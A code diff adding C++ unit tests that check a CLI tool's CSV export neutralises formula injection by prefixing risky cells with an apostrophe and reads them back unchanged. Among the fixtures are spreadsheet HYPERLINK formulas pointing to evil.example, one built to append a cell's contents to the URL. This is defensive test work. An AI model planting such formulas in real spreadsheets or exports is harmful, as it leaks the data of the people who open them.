@@ -1,5 +1,6 @@
 #include "CliRun.h"
 
+#include "store/CheckHistory.h"
 #include "store/PartnerCsv.h"
 #include "store/PartnerTable.h"
 #include "store/TableFile.h"
@@ -383,4 +384,99 @@ TEST(CliCsv, AFieldThatBeginsWithAZeroWidthNoBreakSpaceKeepsIt)
     ASSERT_EQ(records.size(), 2);
     EXPECT_EQ(records.at(0).values, QStringList({u"Name"_s, u"URL"_s}));
     EXPECT_EQ(records.at(1).values, QStringList({u"\uFEFFa"_s, u"\uFEFFb"_s}));
+}
+
+namespace {
+struct FormulaCell {
+    const char* name;
+    QString stored;  // a text as the table holds it
+    QByteArray cell; // the cell a CSV file of the tool holds for it
+
+    friend void PrintTo(const FormulaCell& cell, std::ostream* os) { *os << cell.name; }
+};
+
+class CsvFormulaCell : public ::testing::TestWithParam<FormulaCell>
+{ };
+
+// The text fields of a partner that hold the longest text below, all set to one text.
+const QStringList kTextFields
+        = {u"Name"_s,           u"URL"_s,         u"ShortCheck"_s, u"LongCheck"_s, u"ContactName"_s,
+           u"ContactCompany"_s, u"Contactemail"_s};
+} // namespace
+
+TEST_P(CsvFormulaCell, IsWrittenSoThatNoSpreadsheetRunsItAndIsReadBackAsStored)
+{
+    const FormulaCell& cell = GetParam();
+    TestFolder source;
+    source.createTable();
+    QVariantList values;
+    for (int i = 0; i < kTextFields.size(); ++i)
+        values.append(cell.stored);
+    TableSql::exec(source.path(),
+                   u"INSERT INTO Pellora (%1) VALUES (?, ?, ?, ?, ?, ?, ?)"_s.arg(
+                           kTextFields.join(u", "_s)),
+                   values);
+    const QString file = source.filePath(u"out.csv"_s);
+    ASSERT_EQ(exportFrom(source, file).exitCode, 0);
+    QByteArrayList cells;
+    for (int i = 0; i < kTextFields.size(); ++i)
+        cells.append(cell.cell);
+    const QByteArray line = cells.join(',') + ",\"\",\"\",\"\"\r\n";
+    const QByteArray exported = source.readFile(u"out.csv"_s);
+    EXPECT_TRUE(exported.endsWith(line)) << exported.toStdString();
+    // list --format csv writes the same.
+    EXPECT_EQ(CliRun::in(source.path(), {u"list"_s, u"--format"_s, u"csv"_s}).out, exported);
+
+    TestFolder copy;
+    copy.createTable();
+    const CliRun imported = importInto(copy, file);
+    ASSERT_EQ(imported.exitCode, 0) << imported.err.toStdString();
+    EXPECT_EQ(partners(copy.path()), partners(source.path()));
+    EXPECT_EQ(stored(copy.path(), u"ShortCheck"_s, cell.stored), QVariantList{cell.stored});
+    ASSERT_EQ(exportFrom(copy, copy.filePath(u"again.csv"_s)).exitCode, 0);
+    EXPECT_EQ(copy.readFile(u"again.csv"_s), exported);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+        LeadingCharacters, CsvFormulaCell,
+        ::testing::Values(
+                FormulaCell{"EqualsSign", u"=1+1"_s, R"c("'=1+1")c"},
+                FormulaCell{"PlusSign", u"+4930123456"_s, R"c("'+4930123456")c"},
+                FormulaCell{"MinusSign", u"-5 off"_s, R"c("'-5 off")c"},
+                FormulaCell{"AtSign", u"@SUM(A1)"_s, R"c("'@SUM(A1)")c"},
+                FormulaCell{"Tab", u"\tindented"_s, "\"'\tindented\""},
+                FormulaCell{"CarriageReturn", u"\rreturn"_s, "\"'\rreturn\""},
+                FormulaCell{"Hyperlink", u"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"_s,
+                            R"c("'=HYPERLINK(""http://evil.example/?""&A1,""click"")")c"},
+                // An apostrophe of the text's own before one of those, or before another
+                // apostrophe, gets one in front too, so that the import can tell them apart.
+                FormulaCell{"ApostropheBeforeAnEqualsSign", u"'=x"_s, R"c("''=x")c"},
+                FormulaCell{"TwoApostrophes", u"''"_s, R"c("'''")c"},
+                FormulaCell{"ApostropheBeforeAnApostropheAndAMinus", u"''-"_s, R"c("'''-")c"},
+                // Anything else is written as it is.
+                FormulaCell{"ApostropheAlone", u"'"_s, R"c("'")c"},
+                FormulaCell{"ApostropheBeforeALetter", u"'quoted'"_s, R"c("'quoted'")c"},
+                FormulaCell{"EqualsSignLater", u"a=b"_s, R"c("a=b")c"},
+                FormulaCell{"BlankBeforeAnEqualsSign", u" =x"_s, R"c(" =x")c"},
+                FormulaCell{"LineFeedFirst", u"\nline"_s, "\"\nline\""}),
+        [](const ::testing::TestParamInfo<FormulaCell>& instance) {
+            return std::string(instance.param.name);
+        });
+
+TEST(CliCsv, TheHistoryAsCsvProtectsFormulaCellsToo)
+{
+    TestFolder folder;
+    folder.createTable();
+    const QString name = u"=HYPERLINK(\"http://evil.example/\",\"click\")"_s;
+    TableSql::addPartner(folder.path(), name);
+    CheckHistory(folder.path(), CheckHistory::Mode::Write)
+            .record({HistoryEntry{
+                    name, QDateTime::currentDateTimeUtc(), 6, std::nullopt, u"-1 HTTP 500"_s, {}}});
+    const CliRun run = CliRun::in(folder.path(), {u"history"_s, u"--format"_s, u"csv"_s});
+    ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
+    const QList<QByteArray> lines = run.out.split('\n');
+    ASSERT_GE(lines.size(), 2);
+    EXPECT_TRUE(lines.at(1).startsWith(R"c("'=HYPERLINK(""http://evil.example/"",""click"")",)c"))
+            << lines.at(1).toStdString();
+    EXPECT_TRUE(lines.at(1).contains(R"c(,"'-1 HTTP 500",)c")) << lines.at(1).toStdString();
 }
